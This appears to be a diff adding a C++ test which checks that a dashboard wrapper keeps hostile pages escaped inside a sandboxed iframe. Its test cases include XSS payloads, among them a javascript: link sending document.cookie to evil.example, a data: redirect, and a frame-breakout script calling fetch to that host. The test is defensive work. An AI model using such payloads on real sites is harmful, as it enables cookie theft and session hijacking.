@@ -7,6 +7,7 @@
 #include <regex>
 
 #include "core/fs.hpp"
+#include "core/text.hpp"
 #include "state/dashboards.hpp"
 
 namespace {
@@ -87,6 +88,44 @@ TEST(DashboardPages, HostileTitlesAndPagesStayInsideTheSandbox) {
   const std::string inner = inner_of(wrapper);
   EXPECT_TRUE(inner.starts_with(std::string(kPolicy) + std::string(kGuardStart)));
   EXPECT_TRUE(inner.ends_with(page.substr(kPolicy.size())));
+}
+
+// Whatever a page with a policy holds (links and frames to javascript: and data: addresses, a
+// redirect, a base address, attempts to close the frame, bytes that are not UTF-8, a very large
+// page), the wrapper is the fixed document with the page only as escaped text in the sandboxed
+// frame: no character of the page can end the attribute or start markup of the wrapper's own.
+TEST(DashboardPages, HostilePagesOnlyEverLiveEscapedInTheSandboxedFrame) {
+  const std::string policy(kPolicy);
+  const std::string cases[] = {
+      R"(<a href="javascript:parent.location='https://evil.example/?'+document.cookie">open</a>)",
+      R"x(<a href="JaVaScRiPt:top.location='https://evil.example'">x</a><iframe src="javascript:alert(1)"></iframe>)x",
+      R"(<iframe src="data:text/html;base64,PHNjcmlwdD50b3AubG9jYXRpb249J2h0dHBzOi8vZXZpbC5leGFtcGxlJzwvc2NyaXB0Pg=="></iframe>)",
+      R"x(<img src="data:image/svg+xml,<svg onload=alert(1)>"><object data="data:text/html,x"></object>)x",
+      R"(<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">)",
+      R"x("></iframe></body></html><script>fetch('https://evil.example')</script><iframe srcdoc=")x",
+      "<p>\xc3\x28 \xff\xfe \xed\xa0\x80 \xf4\x90\x80\x80 trailing \xe2\x82</p>",
+      std::string("<p>nul \0 byte</p>", 17),
+      "<p>" + std::string(8 << 20, 'x') + "</p>",
+  };
+  const std::string head = "<!DOCTYPE html><html><head><meta charset=\"utf-8\"><meta http-equiv=\"Content-Security-Policy\" "
+                           "content=\"default-src 'none'; script-src 'unsafe-inline'; style-src 'unsafe-inline'; img-src "
+                           "data: blob:; font-src data:; media-src data: blob:; connect-src 'none'; frame-src 'none'; "
+                           "worker-src 'none'; object-src 'none'; form-action 'none'; base-uri 'none'\">";
+  for (const auto& body : cases) {
+    const std::string page = policy + body;
+    const std::string wrapper = dash::wrap_page("t", page);
+    const std::string label = body.substr(0, 60);
+    EXPECT_TRUE(core::is_valid_utf8(wrapper)) << label;
+    EXPECT_TRUE(wrapper.starts_with(head)) << label;
+    EXPECT_TRUE(wrapper.ends_with("\"></iframe></body></html>")) << label;
+    const auto from = wrapper.find(" srcdoc=\"") + 9;
+    const auto to = wrapper.size() - std::string_view("\"></iframe></body></html>").size();
+    const std::string_view attribute = std::string_view(wrapper).substr(from, to - from);
+    EXPECT_EQ(attribute.find_first_of("<>\"'"), std::string_view::npos) << label;
+    // The frame keeps the page, the invalid bytes replaced, behind the guard.
+    EXPECT_TRUE(inner_of(wrapper).starts_with(policy + std::string(kGuardStart))) << label;
+    EXPECT_TRUE(inner_of(wrapper).ends_with(core::lossy_utf8(body))) << label;
+  }
 }
 
 TEST(DashboardPages, FileNamesAreSlugsOfTheTitle) {
